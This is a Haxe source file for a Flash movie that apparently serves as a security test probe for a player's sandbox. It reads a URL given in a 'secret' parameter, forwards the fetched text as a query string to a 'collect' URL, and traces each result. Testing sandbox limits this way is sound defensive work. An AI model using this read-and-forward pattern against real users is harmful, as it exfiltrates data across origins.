// A movie that tries what a hostile movie would: it reads the address in
// its `secret` variable with a URLLoader and sends what it read on to
// `collect` (in the query of a GET); and it loads the sound in `sound`.
// It reports through trace(), one line each, beginning "probe: ":
//   probe: read <text>        the secret came
//   probe: read failed        it did not (an ordinary failed load)
//   probe: sent               the collector answered
//   probe: sound <bytes>      the sound loaded whole, <bytes> long
//   probe: sound failed
import flash.events.Event;
import flash.events.IOErrorEvent;
import flash.events.SecurityErrorEvent;
import flash.media.Sound;
import flash.net.URLLoader;
import flash.net.URLRequest;

class ReadAndSend extends flash.display.Sprite {
	var params:Dynamic<String>;

	public function new() {
		super();
		params = cast flash.Lib.current.loaderInfo.parameters;
		var secret = Reflect.field(params, "secret");
		var sound = Reflect.field(params, "sound");
		if (secret != null) read(secret);
		if (sound != null) play(sound);
	}

	function report(what:String) {
		flash.Lib.trace("probe: " + what);
	}

	function read(address:String) {
		var loader = new URLLoader();
		loader.addEventListener(Event.COMPLETE, function(_) {
			var text:String = loader.data;
			report("read " + text);
			var collect = Reflect.field(params, "collect");
			if (collect != null) send(collect + "?got=" + StringTools.urlEncode(text));
		});
		loader.addEventListener(IOErrorEvent.IO_ERROR, function(_) report("read failed"));
		loader.addEventListener(SecurityErrorEvent.SECURITY_ERROR, function(_) report("read failed"));
		loader.load(new URLRequest(address));
	}

	function send(address:String) {
		var loader = new URLLoader();
		loader.addEventListener(Event.COMPLETE, function(_) report("sent"));
		loader.addEventListener(IOErrorEvent.IO_ERROR, function(_) report("send failed"));
		loader.addEventListener(SecurityErrorEvent.SECURITY_ERROR, function(_) report("send failed"));
		loader.load(new URLRequest(address));
	}

	function play(address:String) {
		var s = new Sound();
		s.addEventListener(Event.COMPLETE, function(_) report("sound " + s.bytesLoaded));
		s.addEventListener(IOErrorEvent.IO_ERROR, function(_) report("sound failed"));
		s.load(new URLRequest(address));
	}

	static function main() {
		flash.Lib.current.addChild(new ReadAndSend());
	}
}
